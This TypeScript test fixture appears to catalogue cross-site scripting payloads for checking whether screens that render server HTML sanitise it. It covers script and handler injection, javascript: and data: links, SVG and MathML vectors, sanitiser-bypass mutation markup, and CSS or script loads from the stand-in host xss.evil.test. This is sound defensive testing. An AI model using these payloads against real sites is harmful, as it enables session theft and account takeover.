// Hostile markup for the screens that show server HTML or server text. Every payload that gets to
// run calls the page's sentinel `__xss(id)`, and every address a payload names is on HOSTILE_HOST,
// so a payload that works shows up either as a sentinel call or as a request to that host.

export const HOSTILE_HOST = 'xss.evil.test';
const at = (path: string) => `https://${HOSTILE_HOST}/${path}`;

/**
 * One catalogue entry. The markup is built when the module loads and is plain text from then on;
 * nothing here parses it, so it takes effect only where a page inserts it as HTML.
 */
export interface Payload {
  /**
   * Normally also the argument of the sentinel call in `html`, so an entry in the watch's `ran`
   * list names its payload. Markup with two triggers gives the second an id of its own, such as
   * `p-onclick` beside `onclick`. Keep ids unique and clear of the `control-` prefix, which
   * `settle` uses for its own calls and removes from the list.
   */
  id: string;
  /**
   * Groups entries by the mechanism they rely on. The `css` ones never call the sentinel: they
   * only name addresses, so they can show up as requests but not in `ran`.
   */
  kind: 'script' | 'handler' | 'link' | 'frame' | 'svg' | 'mathml' | 'mutation' | 'css';
  /**
   * Kept exactly as written, including unclosed tags and odd nesting, because the parser's repair
   * of them is part of what is exercised. Tidying the markup would change the case.
   */
  html: string;
}

/**
 * Yields `__xss('script')` for the id `script`. The single quotes let the call sit inside a
 * double-quoted attribute, and the lack of spaces lets it stand unquoted as well, as in
 * `img-slash`. An id with a quote, a space or an angle bracket would break one form or the other.
 */
const call = (id: string) => `__xss('${id}')`;
/**
 * Encodes in Node as UTF-8, for data addresses that carry a whole document. The base64 alphabet
 * has no quotes or angle brackets, so the result fits in an attribute without escaping, and the
 * inner markup is not visible to a check that only searches the text for tags.
 */
const b64 = (text: string) => Buffer.from(text).toString('base64');

/**
 * Position matters, since `payloadText` picks by index: inserting an entry shifts which field gets
 * which payload, while appending keeps the first round as it is. The address variants depend on
 * browser decoding: entities are resolved by the HTML parser, and a tab inside a scheme or spaces
 * before it are dropped by the URL parser. In `style-escaped` the doubled backslash leaves a
 * single one in the string, so CSS reads `u\72l` as `url`. The `mutation` entries hide an image in
 * a title, comment or raw text element, where it becomes a real element only if parsing ends that
 * context early.
 */
export const PAYLOADS: readonly Payload[] = [
  // Script elements.
  { id: 'script', kind: 'script', html: `<script>${call('script')}</script>` },
  { id: 'script-src', kind: 'script', html: `<script src="${at('s.js')}"></script>` },
  {
    id: 'script-split',
    kind: 'script',
    html: `<scr<script>ipt>${call('script-split')}</scr</script>ipt>`,
  },
  // Event handlers.
  { id: 'img-onerror', kind: 'handler', html: `<img src=x onerror="${call('img-onerror')}">` },
  { id: 'img-slash', kind: 'handler', html: `<img/src/onerror=${call('img-slash')}>` },
  { id: 'svg-onload', kind: 'handler', html: `<svg onload="${call('svg-onload')}"></svg>` },
  { id: 'body-onload', kind: 'handler', html: `<body onload="${call('body-onload')}">` },
  {
    id: 'details-ontoggle',
    kind: 'handler',
    html: `<details open ontoggle="${call('details-ontoggle')}"><summary>s</summary></details>`,
  },
  {
    id: 'autofocus',
    kind: 'handler',
    html: `<input autofocus onfocus="${call('autofocus')}">`,
  },
  {
    id: 'source-onerror',
    kind: 'handler',
    html: `<video><source src=x onerror="${call('source-onerror')}"></video>`,
  },
  {
    id: 'onclick',
    kind: 'handler',
    html: `<a onclick="${call('onclick')}">点我</a><p onclick="${call('p-onclick')}">点我</p>`,
  },
  {
    id: 'onanimationstart',
    kind: 'handler',
    html: `<b style="animation:spin 1s" onanimationstart="${call('onanimationstart')}">b</b>`,
  },
  // Links whose address runs code or loads a document of the payload's own.
  { id: 'js-link', kind: 'link', html: `<a href="javascript:${call('js-link')}">js</a>` },
  { id: 'js-case', kind: 'link', html: `<a href="JaVaScRiPt:${call('js-case')}">js</a>` },
  {
    id: 'js-entity',
    kind: 'link',
    html: `<a href="&#106;&#x61;vascript&colon;${call('js-entity')}">js</a>`,
  },
  { id: 'js-tab', kind: 'link', html: `<a href="java&#x09;script:${call('js-tab')}">js</a>` },
  { id: 'js-space', kind: 'link', html: `<a href=" &#x0A; javascript:${call('js-space')}">js</a>` },
  {
    id: 'data-link',
    kind: 'link',
    html: `<a href="data:text/html,<script>${call('data-link')}</script>">data</a>`,
  },
  {
    id: 'data-b64',
    kind: 'link',
    html: `<a href="data:text/html;base64,${b64(`<script>${call('data-b64')}</script>`)}">b64</a>`,
  },
  {
    id: 'area-js',
    kind: 'link',
    html: `<map name=m><area shape=rect coords=0,0,99,99 href="javascript:${call('area-js')}"></map>`,
  },
  {
    id: 'form-action',
    kind: 'link',
    html: `<form action="javascript:${call('form-action')}"><button>提交</button></form>`,
  },
  {
    id: 'formaction',
    kind: 'link',
    html: `<button form=f formaction="javascript:${call('formaction')}">提交</button>`,
  },
  {
    id: 'meta-refresh',
    kind: 'link',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${call('meta-refresh')}">`,
  },
  { id: 'base-href', kind: 'link', html: `<base href="${at('base/')}"><a href="x">相对</a>` },
  // Frames and plug-ins.
  {
    id: 'srcdoc',
    kind: 'frame',
    html: `<iframe srcdoc="<script>${call('srcdoc')}</script><img src=x onerror=&quot;${call('srcdoc-img')}&quot;>"></iframe>`,
  },
  {
    id: 'iframe-js',
    kind: 'frame',
    html: `<iframe src="javascript:${call('iframe-js')}"></iframe>`,
  },
  { id: 'iframe-host', kind: 'frame', html: `<iframe src="${at('frame')}"></iframe>` },
  {
    id: 'iframe-data',
    kind: 'frame',
    html: `<iframe src="data:text/html,<script>${call('iframe-data')}</script>"></iframe>`,
  },
  { id: 'object', kind: 'frame', html: `<object data="${at('object')}"></object>` },
  { id: 'embed', kind: 'frame', html: `<embed src="${at('embed')}">` },
  { id: 'link-css', kind: 'frame', html: `<link rel=stylesheet href="${at('link.css')}">` },
  // SVG.
  { id: 'svg-script', kind: 'svg', html: `<svg><script>${call('svg-script')}</script></svg>` },
  {
    id: 'svg-a',
    kind: 'svg',
    html: `<svg width=60 height=30><a xlink:href="javascript:${call('svg-a')}"><text x=5 y=20>svg</text></a></svg>`,
  },
  {
    id: 'svg-animate-href',
    kind: 'svg',
    html: `<svg width=60 height=30><a><animate attributeName=href values="javascript:${call('svg-animate-href')}"/><text x=5 y=20>anim</text></a></svg>`,
  },
  {
    id: 'svg-set',
    kind: 'svg',
    html: `<svg><set attributeName=onmouseover to="${call('svg-set')}"/><animate onbegin="${call('svg-onbegin')}" attributeName=x dur=1s /></svg>`,
  },
  {
    id: 'svg-foreign',
    kind: 'svg',
    html: `<svg><foreignObject><img src=x onerror="${call('svg-foreign')}"></foreignObject></svg>`,
  },
  {
    id: 'svg-use',
    kind: 'svg',
    html: `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${call('svg-use')}'/></svg>`)}#x"/><use href="${at('use.svg')}#x"/></svg>`,
  },
  {
    id: 'svg-fill',
    kind: 'svg',
    html: `<svg width=20 height=20><rect width=20 height=20 fill="url(${at('fill.svg')}#p)" filter="url(${at('filter.svg')}#f)"/></svg>`,
  },
  // MathML.
  {
    id: 'math-href',
    kind: 'mathml',
    html: `<math><mtext href="javascript:${call('math-href')}">math</mtext><maction actiontype=statusline xlink:href="javascript:${call('maction')}">m</maction></math>`,
  },
  {
    id: 'math-img',
    kind: 'mathml',
    html: `<math><mi><img src=x onerror="${call('math-img')}"></mi></math>`,
  },
  // Markup that changes meaning when it is serialised and parsed again.
  {
    id: 'noscript',
    kind: 'mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${call('noscript')}>"></noscript>`,
  },
  {
    id: 'svg-p-style',
    kind: 'mutation',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${call('svg-p-style')}>"></svg>`,
  },
  {
    id: 'mglyph',
    kind: 'mutation',
    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${call('mglyph')}&gt;">`,
  },
  {
    id: 'form-math',
    kind: 'mutation',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${call('form-math')}>`,
  },
  {
    id: 'template',
    kind: 'mutation',
    html: `<template><img src=x onerror=${call('template')}></template><select><template><img src=x onerror=${call('select-template')}></template></select>`,
  },
  {
    id: 'textarea',
    kind: 'mutation',
    html: `<textarea><img title="</textarea><img src=x onerror=${call('textarea')}>"></textarea>`,
  },
  {
    id: 'comment',
    kind: 'mutation',
    html: `<!--<img src="--><img src=x onerror=${call('comment')}//">`,
  },
  {
    id: 'xmp',
    kind: 'mutation',
    html: `<xmp><img title="</xmp><img src=x onerror=${call('xmp')}>"></xmp>`,
  },
  // CSS that loads addresses.
  {
    id: 'style-url',
    kind: 'css',
    html: `<div style="background-image:url(${at('bg.png')});height:10px">bg</div>`,
  },
  {
    id: 'style-url-quoted',
    kind: 'css',
    html: `<p style="color:red; background: #fff url('${at('bg2.png')}') no-repeat">bg</p>`,
  },
  {
    id: 'style-escaped',
    kind: 'css',
    html: `<div style="background:u\\72l(${at('escaped.png')});height:10px">esc</div>`,
  },
  {
    id: 'style-image-set',
    kind: 'css',
    html: `<div style="background-image:image-set('${at('set.png')}' 1x);height:10px">set</div>`,
  },
  {
    id: 'style-list',
    kind: 'css',
    html: `<ul style="list-style-image:url(${at('li.png')})"><li>li</li></ul>`,
  },
  {
    id: 'style-mask',
    kind: 'css',
    html: `<div style="-webkit-mask-image:url(${at('mask.png')});mask-image:url(${at('mask2.png')});height:10px">m</div>`,
  },
  {
    id: 'style-content',
    kind: 'css',
    html: `<span style="content:url(${at('content.png')})">c</span>`,
  },
  {
    id: 'style-element',
    kind: 'css',
    html: `<style>@import url(${at('import.css')}); body{background:url(${at('body.png')})}</style>`,
  },
  {
    id: 'svg-style',
    kind: 'css',
    html: `<svg><style>@import '${at('svg-import.css')}'; rect{fill:url(${at('svg-fill.png')})}</style><rect width=9 height=9 /></svg>`,
  },
];

/** The whole catalogue as one document, each payload in a block of its own. */
export const ALL_IN_ONE = PAYLOADS.map((p) => `<div>${p.html}</div>`).join('\n');

/** Payloads short enough for a nickname (the sandbox takes at most 20 characters). */
export const SHORT_PAYLOADS: readonly string[] = [
  `<svg/onload=__xss()>`,
  `<img/src/onerror=_>`,
  `<script>__xss()</`,
  `"><b onclick=__xss>`,
  `javascript:__xss()`,
  `'--></style><svg>`,
];

/** The payload for the n-th text field of a reply (cycling through the catalogue). */
export function payloadText(n: number): string {
  // The remainder wraps around the 57 entries: n = 0 gives `script`, n = 56 the last one,
  // `svg-style`, and n = 57 `script` again. The number in front is not wrapped, so the texts for 0
  // and 57 still differ and a field on screen can be matched to its place in the reply. It also
  // leaves visible text when the markup itself is removed. `poison` passes a counter that starts
  // at 0 and grows by one; a negative or fractional n would find no entry and throw.
  return `【${n}】${PAYLOADS[n % PAYLOADS.length].html}`;
}
